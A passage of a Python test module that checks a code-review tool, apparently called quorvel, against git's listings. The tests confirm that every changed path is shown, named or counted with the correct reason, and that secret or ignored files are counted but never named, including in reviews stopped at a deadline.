WITHHELD_KINDS = {"secret": "secret", "quorvel": "quorvel", "ignored": "ignored", "long": "long"}


def said_gaps(text):
    """{reason: (count, [names as the text quotes them], more)} of a review."""
    said = {}
    for reason, phrase in GAP_LISTS.items():
        at = text.find(phrase)
        if at < 0:
            continue
        start = at + len(phrase)
        end = re.compile(r"\)(?=[,.])" if reason == "ignored" else r"\.(?= \d|\n|$)").search(text, start)
        names = text[start:end.start() if end else len(text)].split(", ")
        more = 0
        if " and " in names[-1] and names[-1].endswith(" more"):
            names[-1], count = names[-1].rsplit(" and ", 1)
            more = int(count.split()[0])
        said[reason] = (_count_before(text, phrase), names, more)
    for reason, phrase in GAP_COUNTS.items():
        if phrase in text:
            said[reason] = (_count_before(text, phrase), [], 0)
    return said


def quoted_by_git(root, *args):
    """Each path of a git listing -> that path as git quotes it."""
    plain = git(root, *args, "-z")
    quoted = git(root, "-c", "core.quotePath=true", *args, text=True)
    return dict(zip((os.fsdecode(f) for f in plain.split(b"\0") if f), quoted.splitlines()))


def lineless_by_git(root, args):
    """{path: why git's diff shows no line of it} (binary, mode_change,
    submodule) of a listing, by git's raw and numstat listings."""
    fields = [os.fsdecode(f) for f in git(root, *LISTING, "--raw", "--numstat", "--no-abbrev", "-z", *args).split(b"\0")]
    modes, counts = {}, {}
    i = 0
    while i < len(fields) and fields[i]:
        head = fields[i]
        if head.startswith(":"):
            parts = head[1:].split()
            n = 2 if parts[4][0] in "RC" else 1
            modes[fields[i + n]] = (parts[0], parts[1], parts[4][0])
            i += 1 + n
            continue
        added, removed, path = head.split("\t", 2)
        if not path:
            path = fields[i + 2]
            i += 2
        counts[path] = (added, removed)
        i += 1
    out = {}
    for path, (old, new, status) in modes.items():
        if "160000" in (old, new):
            out[path] = "submodule"
        elif counts.get(path) == ("-", "-"):
            out[path] = "binary"
        elif status == "M" and old != new and counts.get(path) == ("0", "0"):
            out[path] = "mode_change"
    return out


def check_hook(root, road_name, road, text, changes, stopped=False):
    """The faults of a hook review against git's listing of what it reviews:
    every path is read, or named (or counted) with the reason that holds for
    it, and no path is given a reason that does not. A review `stopped` at its
    deadline may instead say that it ran out of time, or name the files it
    did not reach as not reviewed before its deadline."""
    if isinstance(text, Silent):
        # A search of a name whose review was partial and found no caller
        # has nothing whole to say, and says nothing.
        said_nothing = {"partial", "timeout"} if stopped else {"partial"}
        return [] if road.tool == "Grep" and text in said_nothing else [f"{road_name}: silent ({text})"]
    if text.startswith("quorvel did not analyse"):
        if stopped and ("ran out of time" in text or "did not finish" in text):
            return []
        return [f"{road_name}: no review: {text!r}"]
    by_path = {p: c for c in changes for p in c.paths}
    listing = [*LISTING, "--name-only", *road.listing]
    quoted = quoted_by_git(root, *listing)
    lineless = lineless_by_git(root, road.listing)
    # reason -> paths that must be said with it, and paths that may be
    expected = {r: set() for r in [*GAP_LISTS, *GAP_COUNTS]}
    allowed = {r: set() for r in expected}
    faults = []
    for status, paths in listed_by_git(root, None, road.listing):
        change = next((by_path[p] for p in paths if p in by_path), None)
        withheld = WITHHELD_KINDS.get(change.kind) if change else None
        if withheld in GAP_COUNTS and any(quoted.get(p, p) in text for p in paths):
            faults.append(f"{road_name}: {paths!r}, which is only counted, is named")
        why = withheld or lineless.get(paths[-1])
        if change and change.kind == "text" and change.patch_kind:
            why = None  # binary to text: git's patch has no line of it, the analysis reads its new lines
        if why:
            allowed[why].add(quoted[paths[-1]])
            if status != "D":  # a deleted file is nothing to read
                expected[why].add(quoted[paths[-1]])
        elif stopped:
            allowed["unreviewed"].add(quoted[paths[-1]])
    if road.untracked:
        quoted_untracked = quoted_by_git(root, "ls-files", "--others", "--exclude-standard")
        for p, name in quoted_untracked.items():
            change = by_path.get(p)
            why = WITHHELD_KINDS.get(change.kind) if change else None
            full = Path(root) / p
            if not why and not full.is_symlink() and b"\0" in full.read_bytes()[:8000]:
                why = "binary"  # git's own test of binary content
            if why:
                expected[why].add(name)
                allowed[why].add(name)
            elif stopped:
                allowed["unreviewed"].add(name)
    said = said_gaps(text)
    for reason in expected:
        count, names, more = said.get(reason, (0, [], 0))
        label = f"{road_name}: {reason}"
        if not len(expected[reason]) <= count <= len(allowed[reason]):
            faults.append(f"{label}: {count} said, {len(expected[reason])} listed by git")
        if reason in GAP_COUNTS:
            continue
        wrong = [n for n in names if n not in allowed[reason]]
        if wrong:
            faults.append(f"{label}: said of {wrong}, which git does not give that reason")
        missing = expected[reason] - set(names)
        if missing and len(missing) > more:
            faults.append(f"{label}: {sorted(missing)} not named")
    return faults


def check_roads(root, state, changes, docs):
    """The faults of each road against git's listing, as readable lines."""
    faults = []
    listed = listed_by_git(root, state)
    untracked = untracked_by_git(root, state)
    listed_paths = {p for _, paths in listed for p in paths}
    by_path = {p: c for c in changes for p in c.paths}
    def entries_of(kind):
        return sum(1 for _, paths in listed if any(by_path.get(p, Change("", [])).kind == kind for p in paths))
    secret_entries = entries_of("secret")
    quorvel_entries = entries_of("quorvel")
    for road, doc in docs.items():
        if road in HOOK_ROADS:
            faults += check_hook(root, road, HOOK_ROADS[road], doc, changes)
            continue
        if road == "impact-markdown":
            if secret_entries and secret_count(road, doc) < secret_entries:
                faults.append(f"{road}: {secret_entries} secret change(s) listed by git, not counted")
            for _, paths in listed:
                change = next((by_path[p] for p in paths if p in by_path), None)
                if change and change.kind in ("secret", "quorvel") and any(shown_name(p) in doc for p in paths):
                    faults.append(f"{road}: {paths!r}, which is only counted, is named")
            continue
        if secret_count(road, doc) < secret_entries:
            faults.append(f"{road}: {secret_entries} secret change(s) listed by git, {secret_count(road, doc)} counted")
        # The changes .quorvel/ignore withholds are counted: with the secret
        # ones as withheld by policy in the documents, on their own in the
        # impact and the patch.
        if road == "impact":
            by_rules = doc.get("withheld_by_ignore_rules", 0) - len(doc.get("ignored_changes", []))
        elif road == "raw-diff":
            by_rules = _count_before(doc, " file(s) withheld by .quorvel/ignore rules")
        else:
            by_rules = doc.get("policy_excluded_count", 0) - secret_entries
        if by_rules < quorvel_entries:
            faults.append(f"{road}: {quorvel_entries} change(s) .quorvel/ignore withholds listed by git, "
                          f"{by_rules} counted")
        text = shown_text(road, doc)
        names = named_paths(doc) if isinstance(doc, dict) else set()
        for status, paths in listed:
            change = next((by_path[p] for p in paths if p in by_path), None)
            kind = change.kind if change else "named"
            if road == "raw-diff" and change and change.patch_kind:
                kind = change.patch_kind
            label = f"{road}: {change.name if change else '?'} {status} {paths!r}"
            if kind in ("secret", "quorvel"):
                if text is not None and any(m in text for m in change.markers):
                    faults.append(f"{label}: a withheld path's lines are shown")
                whole = doc if isinstance(doc, str) else json.dumps(doc, ensure_ascii=False)
                if any(shown_name(p) in whole for p in paths):
                    faults.append(f"{label}: a path that is only counted is named")
                continue
            if kind == "long":
                # Past the longest path the ignore check takes: withheld, and
                # counted as unchecked, never as a rule's.
                if isinstance(doc, dict) and road != "impact":
                    if not doc.get("ignore_unchecked_count") and paths[-1] not in names:
                        faults.append(f"{label}: neither named nor counted")
                elif road == "impact" and not (doc.get("withheld_unchecked") or paths[-1] in names):
                    faults.append(f"{label}: neither named nor counted")
                elif road == "raw-diff" and ".quorvel/ignore rules" in doc:
                    faults.append(f"{label}: said to be withheld by .quorvel/ignore rules")
                continue
            if road == "raw-diff":
                if kind == "ignored":
                    if f"# withheld by the repository's ignore rules: {shown_name(paths[-1])}" not in doc:
                        faults.append(f"{label}: not named as ignored")
                elif kind == "lock":
                    if not any(f"# withheld as a lock file: {git_quoted(p)}\n" in doc for p in paths):
                        faults.append(f"{label}: not named as a lock file")
                elif not any(f" {git_quoted('b/' + p)}\n" in doc or p not in by_path for p in paths):
                    faults.append(f"{label}: no section")
            elif not any(shown_name(p) in names for p in paths):
                faults.append(f"{label}: not named")
            if change and change.no_lines and status != "D":
                if road in ("context", "context-full"):
                    said = [c.get("no_lines") for c in doc.get("changes", []) if c["path"] == shown_name(paths[-1])]
                elif road == "impact":
                    said = [e["reason"] for e in doc.get("lineless_changes", []) if e["path"] == shown_name(paths[-1])]
                else:
                    said = [change.no_lines]
                if said != [change.no_lines]:
                    faults.append(f"{label}: its reason is {said}, not {change.no_lines!r}")
            if kind == "text" and text is not None and status != "D":
                missing = [m for m in change.markers if m not in text]
                if missing:
                    faults.append(f"{label}: lines not shown: {missing}")
            if kind == "text" and road == "locate" and status != "D":
                if not any(i.get("path") == shown_name(paths[-1]) for i in doc.get("items", [])):
                    faults.append(f"{label}: no item")
        for p in untracked:
            change = by_path.get(p)
            label = f"{road}: untracked {p!r}"
            if change and change.kind == "secret":
                continue  # counted with the secret paths
            if road == "raw-diff":
                if change and any(m in doc for m in change.markers):
                    faults.append(f"{label}: shown in the patch, which holds git's diff alone")
                continue
            if road == "impact-markdown":
                continue
            if shown_name(p) not in doc.get("untracked_files", []):
                faults.append(f"{label}: not named as untracked")
            if change and text is not None and any(m not in text for m in change.markers):
                faults.append(f"{label}: lines not shown")
        if isinstance(doc, dict):
            # Distinct names that read as the same text are each named: none
            # merged into another.
            texts = Counter(shown_name(paths[-1]) for status, paths in listed
                            if status != "D" and by_path.get(paths[-1], Change("", [])).kind == "text")
            for name, count in texts.items():
                if count > 1 and doc.get("changed_files", []).count(name) < count:
                    faults.append(f"{road}: {count} changed files read as {name!r}, "
                                  f"{doc.get('changed_files', []).count(name)} named")
            allowed = {shown_name(p) for p in listed_paths} | {shown_name(p) for p in untracked}
            for p in doc.get("changed_files", []):
                if p not in allowed:
                    faults.append(f"{road}: {p!r} is presented as changed but git does not list it")
            if state == "staged" and road != "impact":
                for p in untracked:
                    if shown_name(p) in doc.get("changed_files", []) and shown_name(p) not in doc.get(
                            "untracked_files", []):
                        faults.append(f"{road}: untracked {p!r} presented as a staged change")
    return faults


def plan(total, seed, classes):
    """Repositories of PER_REPO changes each: (seed, state, classes, first id)."""
    rnd = random.Random(seed)
    out = []
    k = 0
    for r in range((total + PER_REPO - 1) // PER_REPO):
        state = STATES[r % len(STATES)]
        drawn = [rnd.choice(classes) for _ in range(min(PER_REPO, total - k))]
        out.append((seed * 1000 + r, state, drawn, k))
        k += len(drawn)
    return out


SAFE_CLASSES = [c for c in CLASSES if c != "long_path"]
NON_UTF8_CLASSES = ["non_utf8_name", "non_utf8_twins", "rename_to_non_utf8", "rename_from_non_utf8"]

# The long path is made once per state that git can list it in (deep
# directories cost time); the names that are not UTF-8 are drawn together in
# each state, beside a few other classes.
SWEEP = plan(CHANGES, SEED, SAFE_CLASSES)
SWEEP += [(SEED * 1000 + 900 + i, s, ["long_path", "text_edit"], 10_000 + 10 * i)
          for i, s in enumerate(("committed", "staged"))]
SWEEP += [(SEED * 1000 + 800 + i, s, NON_UTF8_CLASSES + random.Random(SEED + i).sample(SAFE_CLASSES, 3),
           20_000 + 10 * i) for i, s in enumerate(STATES)]


@pytest.mark.parametrize("repo_seed, state, classes, first_k", SWEEP,
                         ids=[f"{s[0]}-{s[1].replace(' ', '-')}" for s in SWEEP])
def test_every_listed_path_is_shown_or_named_on_every_road(tmp_path, no_marker, repo_seed, state, classes,
                                                           first_k):
    rnd = random.Random(repo_seed)
    if "text_edit" not in classes:  # a definition the change edits, for the search review
        classes = [*classes, "text_edit"]
    repo, changes = make_repo(tmp_path / "repo", rnd, classes, first_k, state)
    docs = read_roads(repo.root, RANGES[state], state, changes, pick=repo_seed)
    faults = check_roads(repo.root, state, changes, docs)
    assert not faults, (f"seed {SEED}, repository {repo_seed} ({state}; classes {classes}):\n  "
                        + "\n  ".join(faults))


# A review stopped at its deadline, after so many polls of its run: it says
# so, or names what it did not reach, and gives no path a reason that does
# not hold (a file skipped at the deadline is not unreadable).
STOPS = [12, 20]
STOPPED_SWEEP = [next(s for s in SWEEP if s[1] == state) for state in ("staged", "work tree")]


@pytest.mark.parametrize("polls", STOPS)
@pytest.mark.parametrize("repo_seed, state, classes, first_k", STOPPED_SWEEP,
                         ids=[f"{s[0]}-{s[1].replace(' ', '-')}" for s in STOPPED_SWEEP])
def test_a_review_stopped_at_its_deadline_names_no_path_falsely(tmp_path, no_marker, monkeypatch, repo_seed, state,
                                                              classes, first_k, polls):
    if "text_edit" not in classes:
        classes = [*classes, "text_edit"]
    repo, changes = make_repo(tmp_path / "repo", random.Random(repo_seed), classes, first_k, state)
    symbol = next(c.symbol for c in changes if c.symbol)
    monkeypatch.setenv("QUORVEL_TEST_DEADLINE_AFTER_POLLS", str(polls))
    faults = []
    for name in hook_roads(state, repo_seed):
        text = hook_review(repo.root, HOOK_ROADS[name], symbol)
        faults += check_hook(repo.root, name, HOOK_ROADS[name], text, changes, stopped=True)
    assert not faults, (f"seed {SEED}, repository {repo_seed} ({state}; {polls} polls; classes {classes}):\n  "
                        + "\n  ".join(faults))

